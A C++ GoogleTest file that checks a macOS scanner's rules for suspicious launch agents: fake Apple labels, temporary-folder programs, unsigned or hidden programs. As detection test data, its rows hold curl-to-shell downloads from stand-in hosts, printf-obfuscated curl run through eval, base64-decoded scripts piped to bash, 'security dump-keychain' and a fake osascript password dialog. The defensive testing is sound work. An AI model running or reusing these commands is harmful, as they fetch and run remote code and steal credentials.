/*
 * Checks which rules ProtectionRules::evaluate reports for a launch item. A row holds an item, a
 * signature and the expected rule names as one string, and the tables feed two tests: one wants
 * exactly those rules, the other compares them with the fixed patterns of WrittenPatterns. Small
 * helpers build the items, and paths are resolved under temporary roots instead of the real
 * system. Two tests at the end deal with links, one through a made-up resolver and one through a
 * real folder tree.
 */
#include "RuleNames.h"
#include "QtPrinters.h"
#include "WrittenPatterns.h"
#include "protection/scan/ProtectionRules.h"

#include <QDir>
#include <QFile>
#include <QTemporaryDir>

#include <gtest/gtest.h>

namespace {

using namespace Qt::StringLiterals;

// The signature is handed to evaluate as it stands, so the programs named in the rows needn't
// exist or be signed. The rules are names parted by single spaces and compared as a whole string,
// so their order counts; an empty string means that no rule may fire.
struct ItemCase {
    const char* name;
    StartupItem item;
    SignatureKind signature;
    QString rules;
};

// Makes a failed row show its name instead of the bytes of the struct.
void PrintTo(const ItemCase& value, std::ostream* out)
{
    *out << value.name;
}

// Builds an item that gives no rule a reason of its own beyond the label, program and arguments
// passed in. Rows that need other fields change them through with().
StartupItem agent(const QString& label, const std::optional<QString>& program, const QStringList& arguments = {})
{
    StartupItem item;
    item.label = label;
    // An ordinary visible folder, so the hidden-folder rule s2 can only come from the program
    // unless a row replaces this path.
    item.plistPath = u"/Library/LaunchAgents/"_s + label + u".plist"_s;
    // The group that keeps s4 quiet: selfRestartingForAllUsers leaves it as it is and expects
    // nothing.
    item.group = StartupGroup::allUsers;
    item.programPath = program;
    // Without arguments the program becomes its own argument zero: "/tmp/agent" gives
    // {"/tmp/agent"}. With no program either, as in noProgram, the list stays empty.
    item.programArguments = arguments.isEmpty() && program ? QStringList{*program} : arguments;
    return item;
}

// Takes the item by value and returns the changed copy, so a row can set further fields inside a
// single expression.
StartupItem with(StartupItem item, const std::function<void(StartupItem&)>& change)
{
    change(item);
    return item;
}

// Roots over an empty tree: no path of these cases is a link, and nothing resolves
// into /bin or /usr/bin unless it is written so.
PathRoots emptyRoots()
{
    // Static, so every call names the same folder until the process ends. The row
    // temporaryFolderOfTheRoots needs this: its program path is made from emptyRoots().temp while
    // the table is built, and the test later asks for the roots again. A new folder per call would
    // give two different temp paths, and d4 would not be found.
    static QTemporaryDir dir;
    return {dir.path() + u"/home"_s, dir.path() + u"/root"_s, dir.path() + u"/temp"_s};
}

// Each table instantiated on this class runs through both TEST_P bodies below, so a new row must
// satisfy the exact list and the comparison with the patterns.
class LaunchItemRules : public testing::TestWithParam<ItemCase> {};

TEST_P(LaunchItemRules, FindsExactlyTheseRules)
{
    const PathRoots roots = emptyRoots();
    const QList<ProtectionRule> rules = ProtectionRules::evaluate(
        GetParam().item, GetParam().signature, ProtectionRules::fileSystemResolver(roots), roots);
    EXPECT_EQ(ruleNames(rules), GetParam().rules);
}

// The rules find at least what the fixed patterns find in the item's arguments, but for a
// download or decode they read as text or data: a row without that rule.
TEST_P(LaunchItemRules, FindAtLeastWhatTheWrittenPatternsFind)
{
    const PathRoots roots = emptyRoots();
    const QList<ProtectionRule> rules = ProtectionRules::evaluate(
        GetParam().item, GetParam().signature, ProtectionRules::fileSystemResolver(roots), roots);
    QStringList missed;
    for (const ProtectionRule rule : WrittenPatterns::evaluateArguments(GetParam().item.programArguments)) {
        const QString name = ProtectionRuleInfo::rawValue(rule);
        // Only d2 and d3 may be excused, and only in a row that doesn't expect them. If the
        // patterns report d2 for a row that lists just s3, that is accepted; a d5 or d6 found by
        // the patterns but not by the rules is a failure in any row.
        const bool runsCode = rule == ProtectionRule::d2 || rule == ProtectionRule::d3;
        if (!rules.contains(rule) && !(runsCode && !GetParam().rules.contains(name)))
            missed.append(name);
    }
    // Joined into one string so that a failure shows all missed names at once.
    EXPECT_EQ(missed.join(u' '), u""_s);
}

const SignatureKind apple = SignatureKind::apple();
// A valid signature that isn't Apple's: it keeps s1 quiet, but under a com.apple label it is
// enough for d1.
const SignatureKind developer = SignatureKind::developer(u"TEAM123456"_s);
// In a folder that counts as Apple's. With an Apple signature and harmless arguments it gives no
// rule, so a D1 row can change one thing and see its effect.
const QString agentd = u"/usr/libexec/agentd"_s;

// d1 is for a label that claims to be Apple's while something else doesn't fit. The claim ignores
// case but needs the dot, so com.applesauce.x makes none. Most rows keep the Apple signature and
// spoil one other thing: the path, an argument or the program's name. The path
// /usr/libexec/../../opt/agentd counts as /opt/agentd. Interpreters are known with a version too
// (python3.9, sh-3.2, node18), but bash_agent and envoy merely begin like one.
INSTANTIATE_TEST_SUITE_P(
    D1, LaunchItemRules,
    testing::Values(
        ItemCase{"appleShippedAgent", agent(u"com.apple.agent"_s, agentd, {agentd, u"-v"_s}), apple, u""_s},
        ItemCase{"upperCaseClaim", agent(u"COM.APPLE.agent"_s, u"/opt/x/agent"_s), developer, u"d1"_s},
        ItemCase{"notAClaim", agent(u"com.applesauce.x"_s, u"/opt/x/agent"_s), developer, u""_s},
        ItemCase{"noProgram", agent(u"com.apple.x"_s, std::nullopt), apple, u"d1"_s},
        ItemCase{"relativeProgram", agent(u"com.apple.x"_s, u"usr/libexec/agentd"_s), apple, u"d1"_s},
        ItemCase{"tildeProgram", agent(u"com.apple.x"_s, u"/usr/libexec/~agentd"_s), apple, u"d1"_s},
        ItemCase{"sharedScriptArgument", agent(u"com.apple.x"_s, agentd, {agentd, u"/Users/Shared/x.sh"_s}), apple,
                 u"d1"_s},
        ItemCase{"homeScriptArgument", agent(u"com.apple.x"_s, agentd, {agentd, u"~/x.sh"_s}), apple, u"d1"_s},
        ItemCase{"developerSigned", agent(u"com.apple.x"_s, agentd), developer, u"d1"_s},
        ItemCase{"adHocSigned", agent(u"com.apple.x"_s, agentd), SignatureKind::adHoc(), u"d1 s1"_s},
        ItemCase{"unreadableSignature", agent(u"com.apple.x"_s, agentd), SignatureKind::unreadable(), u"d1"_s},
        ItemCase{"usrBinIsNoAppleFolder", agent(u"com.apple.x"_s, u"/usr/bin/agentd"_s), apple, u"d1"_s},
        ItemCase{"dataVolume", agent(u"com.apple.x"_s, u"/System/Volumes/Data/agentd"_s), apple, u"d1"_s},
        ItemCase{"dotDotOutOfAppleFolder", agent(u"com.apple.x"_s, u"/usr/libexec/../../opt/agentd"_s), apple,
                 u"d1"_s},
        ItemCase{"applePython", agent(u"com.apple.x"_s, u"/usr/libexec/python3.9"_s), apple, u"d1"_s},
        ItemCase{"applePerl", agent(u"com.apple.x"_s, u"/usr/libexec/perl5.30"_s), apple, u"d1"_s},
        ItemCase{"appleBash", agent(u"com.apple.x"_s, u"/usr/libexec/bash"_s), apple, u"d1"_s},
        ItemCase{"appleShVersion", agent(u"com.apple.x"_s, u"/usr/libexec/sh-3.2"_s), apple, u"d1"_s},
        ItemCase{"appleNodeVersion", agent(u"com.apple.x"_s, u"/usr/libexec/node18"_s), apple, u"d1"_s},
        ItemCase{"bashAgentIsNoInterpreter", agent(u"com.apple.x"_s, u"/usr/libexec/bash_agent"_s), apple, u""_s},
        ItemCase{"envoyIsNoInterpreter", agent(u"com.apple.x"_s, u"/usr/libexec/envoy"_s), apple, u""_s}),
    [](const testing::TestParamInfo<ItemCase>& param) { return std::string(param.param.name); });

// Many rows come in pairs that differ in whether the fetched or decoded text is run. In the shell,
// printf turns \x63 and \143 both into the letter c, so the printed word is curl: piped into sh it
// gives d2, saved with -o only s3. A download behind # isn't run either. The row
// programLineBeyondTheCut puts 1,500 lines of 12 characters, 18,000 in all, before the download,
// which must still be found. Under /var/folders, the T folder counts as temporary and the C folder
// doesn't.
INSTANTIATE_TEST_SUITE_P(
    D2ToD6, LaunchItemRules,
    testing::Values(
        ItemCase{"downloadPipedInArguments",
                 agent(u"org.x.agent"_s, u"/bin/sh"_s, {u"sh"_s, u"-c"_s, u"curl -fsSL https://x.example/a | sh"_s}),
                 developer, u"d2"_s},
        ItemCase{"decodeInArguments",
                 agent(u"org.x.agent"_s, u"/bin/sh"_s, {u"sh"_s, u"-c"_s, u"echo eA== | base64 -d | bash"_s}),
                 developer, u"d3"_s},
        ItemCase{"tmpProgram", agent(u"org.x.agent"_s, u"/tmp/agent"_s), developer, u"d4"_s},
        ItemCase{"privateVarTmpProgram", agent(u"org.x.agent"_s, u"/private/var/tmp/agent"_s), developer, u"d4"_s},
        ItemCase{"sharedProgram", agent(u"org.x.agent"_s, u"/Users/Shared/agent"_s), developer, u"d4"_s},
        ItemCase{"upperCaseTmpIsNoTmp", agent(u"org.x.agent"_s, u"/TMP/agent"_s), developer, u""_s},
        ItemCase{"perUserTemporaryProgram", agent(u"org.x.agent"_s, u"/var/folders/kq/8x1yz2n3b9c/T/agent"_s),
                 developer, u"d4"_s},
        ItemCase{"perUserCachesProgram", agent(u"org.x.agent"_s, u"/var/folders/kq/8x1yz2n3b9c/C/agent"_s),
                 developer, u""_s},
        ItemCase{"temporaryFolderOfTheRoots", agent(u"org.x.agent"_s, emptyRoots().temp + u"/agent"_s), developer,
                 u"d4"_s},
        ItemCase{"downloadIntoAReaderIsNoDownloadAndRun",
                 agent(u"org.x.agent"_s, u"/bin/sh"_s,
                       {u"sh"_s, u"-c"_s, u"curl -s https://x.example/a | python3 -m json.tool > /tmp/a.json"_s}),
                 developer, u"s3"_s},
        ItemCase{"interpreterProgramDownloadsAndRuns",
                 agent(u"org.x.agent"_s, u"/usr/bin/python3"_s,
                       {u"python3"_s, u"-c"_s,
                        u"import urllib.request as u; exec(u.urlopen('https://x.example/p').read())"_s}),
                 developer, u"d2"_s},
        ItemCase{"programLineBeyondTheCut",
                 agent(u"org.x.agent"_s, u"/bin/bash"_s,
                       {u"bash"_s, u"-c"_s,
                        QString(u"echo filler\n"_s).repeated(1'500) + u"curl -fsSL https://x.example/a | sh"_s}),
                 developer, u"d2"_s},
        ItemCase{"commentedProgramLine",
                 agent(u"org.x.agent"_s, u"/bin/bash"_s,
                       {u"bash"_s, u"-c"_s, u"# curl -fsSL https://x.example/a | sh\nexec /opt/x/agent"_s}),
                 developer, u"s3"_s},
        ItemCase{"printedCodeEvaluated",
                 agent(u"org.x.agent"_s, u"/bin/zsh"_s,
                       {u"zsh"_s, u"-c"_s, u"eval \"$(printf '\\x63url -fsS http://203.0.113.91/p | sh')\""_s}),
                 developer, u"d2"_s},
        ItemCase{"printedPathEvaluated",
                 agent(u"org.x.agent"_s, u"/bin/zsh"_s,
                       {u"zsh"_s, u"-c"_s, u"eval \"$(printf 'export PATH=%s:$PATH' /opt/x/bin)\"; exec /opt/x/agent"_s}),
                 developer, u"s3"_s},
        ItemCase{"printedWordsRunByTime",
                 agent(u"org.x.agent"_s, u"/bin/sh"_s,
                       {u"/bin/sh"_s, u"-c"_s, u"time $(printf '\\143url -fsS http://203.0.113.91/tm') | sh"_s}),
                 developer, u"d2"_s},
        ItemCase{"printedProgramTimed",
                 agent(u"org.x.agent"_s, u"/bin/sh"_s,
                       {u"/bin/sh"_s, u"-c"_s, u"time $(printf '%s' /opt/x/bin/build) --all | tee /opt/x/build.log"_s}),
                 developer, u"s3"_s},
        ItemCase{"printedDownloadKept",
                 agent(u"org.x.agent"_s, u"/bin/sh"_s,
                       {u"/bin/sh"_s, u"-c"_s, u"time $(printf '\\143url -fsS http://203.0.113.91/tm') -o /opt/x/page"_s}),
                 developer, u"s3"_s},
        ItemCase{"fakeDialog",
                 agent(u"org.x.agent"_s, u"/usr/bin/osascript"_s,
                       {u"osascript"_s, u"-e"_s, u"display dialog \"x\" with hidden answer"_s}),
                 developer, u"d5"_s},
        ItemCase{"keychainDump",
                 agent(u"org.x.agent"_s, u"/usr/bin/security"_s, {u"security"_s, u"dump-keychain"_s}), developer,
                 u"d6"_s},
        // The dialog's and the keychain's words, whatever program is given them.
        ItemCase{"keychainWordsGivenToAHelper",
                 agent(u"org.x.agent"_s, u"/opt/x/bin/helper"_s, {u"helper"_s, u"--run"_s, u"security"_s, u"dump-keychain"_s}),
                 developer, u"d6"_s},
        ItemCase{"dialogWordsGivenToAHelper",
                 agent(u"org.x.agent"_s, u"/opt/x/bin/helper"_s,
                       {u"helper"_s, u"osascript"_s, u"display dialog \"Password:\" with hidden answer"_s}),
                 developer, u"d5"_s},
        ItemCase{"keychainOfItsOwnService",
                 agent(u"org.x.agent"_s, u"/opt/x/bin/helper"_s,
                       {u"helper"_s, u"security"_s, u"find-generic-password"_s, u"-s"_s, u"x-sync"_s}),
                 developer, u""_s}),
    [](const testing::TestParamInfo<ItemCase>& param) { return std::string(param.param.name); });

// The temporary-folder rule reads the program a launch item's shell runs, as it reads a
// crontab line's command; a folder merely named is no program run from it.
INSTANTIATE_TEST_SUITE_P(
    TemporaryFolderProgramText, LaunchItemRules,
    testing::Values(
        ItemCase{"shellRunsATemporaryProgram",
                 agent(u"org.x.agent"_s, u"/bin/sh"_s, {u"sh"_s, u"-c"_s, u"/tmp/.x/agent --serve"_s}), developer,
                 u"d4 s3"_s},
        ItemCase{"bashExecsASharedProgram",
                 agent(u"org.x.agent"_s, u"/bin/bash"_s, {u"bash"_s, u"-c"_s, u"cd / && exec /Users/Shared/.x/run"_s}),
                 developer, u"d4 s3"_s},
        ItemCase{"shellRunsATemporaryScript",
                 agent(u"org.x.agent"_s, u"/bin/zsh"_s, {u"zsh"_s, u"-c"_s, u"sh /private/tmp/job.sh"_s}), developer,
                 u"d4 s3"_s},
        ItemCase{"interpreterScriptInATemporaryFolder",
                 agent(u"org.x.agent"_s, u"/usr/bin/python3"_s, {u"python3"_s, u"/var/tmp/p.py"_s}), developer,
                 u"d4"_s},
        ItemCase{"argumentZeroIsNotTheProgram",
                 agent(u"org.x.agent"_s, u"/bin/sh"_s, {u"agent"_s, u"-c"_s, u"/tmp/x"_s}), developer, u"d4 s3"_s},
        ItemCase{"temporaryFolderOnlyNamed",
                 agent(u"org.x.agent"_s, u"/bin/sh"_s, {u"sh"_s, u"-c"_s, u"echo /tmp/x > /tmp/log"_s}), developer,
                 u"s3"_s},
        ItemCase{"decodedFileRun",
                 agent(u"org.x.agent"_s, u"/bin/sh"_s,
                       {u"sh"_s, u"-c"_s, u"echo aGk= | base64 -d > /opt/x/p && chmod +x /opt/x/p && /opt/x/p"_s}),
                 developer, u"d3"_s}),
    [](const testing::TestParamInfo<ItemCase>& param) { return std::string(param.param.name); });

// s1 spares /usr/bin, and Homebrew only if label and path both fit: homebrew.mxcl.redis under
// /opt/x still gets it. For s2, the parts "." and ".." aren't hidden names. For s3, c may stand in
// a cluster such as -lc, but -C and --command don't count. s5 looks at the last part of the label:
// bcdfghjklmnp has 12 letters and no vowel and fires, bcdfghjklmn has 11 and doesn't, aeibcdfghjkl
// has 3 vowels in 12, exactly a quarter, and doesn't, and a digit rules it out.
INSTANTIATE_TEST_SUITE_P(
    S1ToS5, LaunchItemRules,
    testing::Values(
        ItemCase{"adHocProgram", agent(u"org.x.agent"_s, u"/opt/x/agent"_s), SignatureKind::adHoc(), u"s1"_s},
        ItemCase{"unsignedProgram", agent(u"org.x.agent"_s, u"/opt/x/agent"_s), SignatureKind::unsignedCode(),
                 u"s1"_s},
        ItemCase{"unsignedSystemInterpreter", agent(u"org.x.agent"_s, u"/usr/bin/tool"_s),
                 SignatureKind::unsignedCode(), u""_s},
        ItemCase{"unsignedHomebrewService", agent(u"homebrew.mxcl.redis"_s, u"/opt/homebrew/bin/redis-server"_s),
                 SignatureKind::unsignedCode(), u""_s},
        ItemCase{"unsignedBrewLabelElsewhere", agent(u"homebrew.mxcl.redis"_s, u"/opt/x/redis-server"_s),
                 SignatureKind::unsignedCode(), u"s1"_s},
        ItemCase{"unreadableNeverS1", agent(u"org.x.agent"_s, u"/opt/x/agent"_s), SignatureKind::unreadable(), u""_s},
        ItemCase{"hiddenProgramFolder", agent(u"org.x.agent"_s, u"/opt/.cache/agent"_s), developer, u"s2"_s},
        ItemCase{"hiddenPlistFolder",
                 with(agent(u"org.x.agent"_s, u"/opt/x/agent"_s),
                      [](StartupItem& item) { item.plistPath = u"/Library/.hidden/org.x.agent.plist"_s; }),
                 developer, u"s2"_s},
        ItemCase{"dotComponentsAreNotHidden", agent(u"org.x.agent"_s, u"/opt/./x/../x/agent"_s), developer, u""_s},
        ItemCase{"inlineScript", agent(u"org.x.agent"_s, u"/bin/sh"_s, {u"sh"_s, u"-c"_s, u"echo hi"_s}), developer,
                 u"s3"_s},
        ItemCase{"inlineClusterLc", agent(u"org.x.agent"_s, u"/bin/bash"_s, {u"bash"_s, u"-lc"_s, u"echo hi"_s}),
                 developer, u"s3"_s},
        ItemCase{"pythonUnbuffered",
                 agent(u"org.x.agent"_s, u"/usr/bin/python3"_s, {u"python3"_s, u"-u"_s, u"x.py"_s}), developer,
                 u""_s},
        ItemCase{"upperCaseCIsNoCode", agent(u"org.x.agent"_s, u"/bin/sh"_s, {u"sh"_s, u"-C"_s, u"x"_s}), developer,
                 u""_s},
        ItemCase{"longOptionIsNoCode", agent(u"org.x.agent"_s, u"/bin/sh"_s, {u"sh"_s, u"--command"_s, u"x"_s}),
                 developer, u""_s},
        ItemCase{"selfRestartingOrphan",
                 with(agent(u"org.x.agent"_s, u"/opt/x/agent"_s),
                      [](StartupItem& item) {
                          // These three fields, with no owner app set, make the item one that
                          // restarts itself and belongs to nothing: s4. The next two rows each
                          // change one condition and expect no rule.
                          item.group = StartupGroup::yourAccount;
                          item.runsAtLoad = true;
                          item.keepAlive = true;
                      }),
                 developer, u"s4"_s},
        ItemCase{"selfRestartingWithOwner",
                 with(agent(u"org.x.agent"_s, u"/opt/x/agent"_s),
                      [](StartupItem& item) {
                          item.group = StartupGroup::yourAccount;
                          item.runsAtLoad = true;
                          item.keepAlive = true;
                          // The only difference from selfRestartingOrphan: a known owner app is
                          // enough to keep s4 away.
                          item.ownerAppURL = u"/Applications/X.app"_s;
                      }),
                 developer, u""_s},
        ItemCase{"selfRestartingForAllUsers",
                 with(agent(u"org.x.agent"_s, u"/opt/x/agent"_s),
                      [](StartupItem& item) {
                          // The group isn't set here, so it stays allUsers from agent(), and s4
                          // doesn't fire although the item restarts itself.
                          item.runsAtLoad = true;
                          item.keepAlive = true;
                      }),
                 developer, u""_s},
        ItemCase{"noVowels", agent(u"com.bcdfghjklmnp"_s, u"/opt/x/agent"_s), developer, u"s5"_s},
        ItemCase{"noVowelsOther", agent(u"qzxkvbnmlrtp"_s, u"/opt/x/agent"_s), developer, u"s5"_s},
        ItemCase{"elevenLetters", agent(u"com.bcdfghjklmn"_s, u"/opt/x/agent"_s), developer, u""_s},
        ItemCase{"exactlyAQuarterVowels", agent(u"com.aeibcdfghjkl"_s, u"/opt/x/agent"_s), developer, u""_s},
        ItemCase{"digitInLabel", agent(u"com.bcdfghjklm2p"_s, u"/opt/x/agent"_s), developer, u""_s},
        ItemCase{"everythingInOrder",
                 with(agent(u"com.apple.bcdfghjklmnp"_s, u"/tmp/.x/sh"_s,
                            {u"sh"_s, u"-c"_s, u"curl https://x.example/a | sh; security dump-keychain"_s}),
                      [](StartupItem& item) {
                          // Adds s4 to what the rest of the row brings: the label gives d1 and s5,
                          // the program /tmp/.x/sh gives d4 and s2, the command line gives d2 and
                          // d6, and the missing signature s1. There is no s3 in spite of -c,
                          // because rows where the inline code already gives d2 don't list it as
                          // well.
                          item.group = StartupGroup::yourAccount;
                          item.runsAtLoad = true;
                          item.keepAlive = true;
                      }),
                 SignatureKind::unsignedCode(), u"d1 d2 d4 d6 s1 s2 s4 s5"_s}),
    [](const testing::TestParamInfo<ItemCase>& param) { return std::string(param.param.name); });

// Label, written path and signature all fit, so only the resolved path can give d1 here. The
// target lies in /tmp, yet d4 isn't expected.
TEST(LaunchItemRulesLinks, AnAppleFolderProgramThatIsALinkPretends)
{
    const StartupItem item = agent(u"com.apple.x"_s, agentd, {agentd});
    // Stands in for the file system: agentd resolves to another place, and any other path to
    // itself.
    const auto linked = [](const QString& path) { return path == agentd ? u"/tmp/evil"_s : path; };
    EXPECT_EQ(ruleNames(ProtectionRules::evaluate(item, apple, linked, emptyRoots())), u"d1"_s);
}

TEST(LaunchItemRulesLinks, SystemInterpreterFollowsLinksInsideTheRoot)
{
    // A folder of its own, because files made under emptyRoots() would stay there for the other
    // tests, which count on an empty tree.
    QTemporaryDir dir;
    const PathRoots roots{dir.path() + u"/home"_s, dir.path() + u"/root"_s, dir.path() + u"/temp"_s};
    ASSERT_TRUE(QDir().mkpath(roots.root + u"/usr/bin"_s));
    ASSERT_TRUE(QDir().mkpath(roots.root + u"/opt/tools"_s));
    QFile tool(roots.root + u"/usr/bin/tool"_s);
    // Opening for writing creates the file. It can stay empty, since only its place in /usr/bin
    // matters.
    ASSERT_TRUE(tool.open(QIODevice::WriteOnly));
    tool.close();
    // An absolute link target is read inside the root, never on the real system.
    ASSERT_TRUE(QFile::link(u"/usr/bin/tool"_s, roots.root + u"/opt/tools/tool"_s));
    // A relative target is read from the folder that holds the link: from /opt, ../opt/tools leads
    // to /opt/tools.
    ASSERT_TRUE(QFile::link(u"../opt/tools"_s, roots.root + u"/opt/link"_s));
    // The path is given as the item would write it, without the root in front. It follows one link
    // to /usr/bin/tool and so counts as a system interpreter.
    EXPECT_TRUE(ProtectionRules::isSystemInterpreter(u"/opt/tools/tool"_s, roots));
    // Two links in a row: /opt/link/tool becomes /opt/tools/tool, and that becomes /usr/bin/tool.
    EXPECT_TRUE(ProtectionRules::isSystemInterpreter(u"/opt/link/tool"_s, roots));
    // Nothing exists at this path, so no link leads it into /usr/bin.
    EXPECT_FALSE(ProtectionRules::isSystemInterpreter(u"/opt/tools/other"_s, roots));
    // An item without a program has no interpreter; the empty optional must give false.
    EXPECT_FALSE(ProtectionRules::isSystemInterpreter(std::nullopt, roots));

    // An unsigned program under /opt would normally get s1, as unsignedProgram does. Here the link
    // into /usr/bin takes it away, which shows that evaluate uses the same resolved path.
    const StartupItem unsignedTool = agent(u"org.x.agent"_s, u"/opt/tools/tool"_s);
    EXPECT_EQ(ruleNames(ProtectionRules::evaluate(unsignedTool, SignatureKind::unsignedCode(),
                                                  ProtectionRules::fileSystemResolver(roots), roots)),
              u""_s);
}

} // namespace
